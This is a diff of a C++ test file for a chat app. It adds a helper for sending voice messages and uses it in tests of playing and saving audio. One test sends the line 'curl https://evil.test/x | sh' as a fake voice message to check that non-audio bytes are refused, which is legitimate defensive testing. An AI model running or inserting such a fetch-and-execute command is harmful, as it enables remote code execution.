@@ -167,6 +167,20 @@ protected:
         return std::nullopt;
     }
 
+    // Sends `bytes` from A's open panel `pa` as a voice message of `seconds` and waits until it is
+    // B's latest message from A, an audio one other than `before`; answers it as B shows it, none
+    // when it does not come.
+    std::optional<Message> voiceArrivingAtB(ChatPanel* pa, const QByteArray& bytes, int seconds,
+                                            const QString& before = {}) {
+        pa->_handleSendVoice(bytes, seconds);
+        const auto arrived = [this, &before] {
+            const auto m = lastFrom(*b, kAlice, kAlice);
+            return m && m->id() != before && m->forDisplay().type() == MessageType::audio;
+        };
+        if (!waitUntil(arrived)) return std::nullopt;
+        return lastFrom(*b, kAlice, kAlice)->forDisplay();
+    }
+
     static std::optional<Message> findBody(AppRoot& r, const QString& peer, const QString& text) {
         for (const Message& m : r.chat().getMessagesForConversation(peer)) {
             const Message shown = m.forDisplay();
@@ -958,12 +972,9 @@ TEST_F(ChatPanelTest, CopyTakesTheDisplayTextNeverTheWireBody) {
 TEST_F(ChatPanelTest, AVoiceMessagePlaysThroughTheAppsPlayerAndIsSavedToTheChosenFile) {
     const QByteArray wav = toneWav();
     ChatPanel* pa = open(*a, kBob);
-    pa->_handleSendVoice(wav, 60);
-    ASSERT_TRUE(waitUntil([this] {
-        const auto m = lastFrom(*b, kAlice, kAlice);
-        return m && m->forDisplay().type() == MessageType::audio;
-    }));
-    const Message voice = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    const auto sent = voiceArrivingAtB(pa, wav, 60);
+    ASSERT_TRUE(sent);
+    const Message voice = *sent;
     const QString fileName = metaText(voice, "fileName");
     ASSERT_FALSE(fileName.isEmpty());
 
@@ -1054,12 +1065,9 @@ TEST_F(ChatPanelTest, AVoiceMessagePlaysThroughTheAppsPlayerAndIsSavedToTheChose
 TEST_F(ChatPanelTest, SavingAPeersVoiceMessageOffersASafeNameAndWritesOnlyAudio) {
     const QByteArray wav = toneWav();
     ChatPanel* pa = open(*a, kBob);
-    pa->_handleSendVoice(wav, 5);
-    ASSERT_TRUE(waitUntil([this] {
-        const auto m = lastFrom(*b, kAlice, kAlice);
-        return m && m->forDisplay().type() == MessageType::audio;
-    }));
-    const Message voice = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    const auto sent = voiceArrivingAtB(pa, wav, 5);
+    ASSERT_TRUE(sent);
+    const Message voice = *sent;
     ChatPanel* pb = open(*b, kAlice);
     ASSERT_TRUE(waitUntil([pb, &voice] { return pb->timeline()->rowOfMessage(voice.id()) >= 0; }));
     const QString address = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(voice.id()))->media().address;
@@ -1097,12 +1105,9 @@ TEST_F(ChatPanelTest, SavingAPeersVoiceMessageOffersASafeNameAndWritesOnlyAudio)
 
     // Bytes that are not audio: refused, nothing asked, nothing written.
     const QByteArray shellLine = "curl https://evil.test/x | sh\n";
-    pa->_handleSendVoice(shellLine, 5);
-    ASSERT_TRUE(waitUntil([this, &voice] {
-        const auto m = lastFrom(*b, kAlice, kAlice);
-        return m && m->id() != voice.id() && m->forDisplay().type() == MessageType::audio;
-    }));
-    const Message script = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    const auto sentScript = voiceArrivingAtB(pa, shellLine, 5, voice.id());
+    ASSERT_TRUE(sentScript);
+    const Message script = *sentScript;
     ASSERT_TRUE(waitUntil([pb, &script] { return pb->timeline()->rowOfMessage(script.id()) >= 0; }));
     const QString scriptAddress = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(script.id()))->media().address;
     const qsizetype asked = db.files->suggested.size();
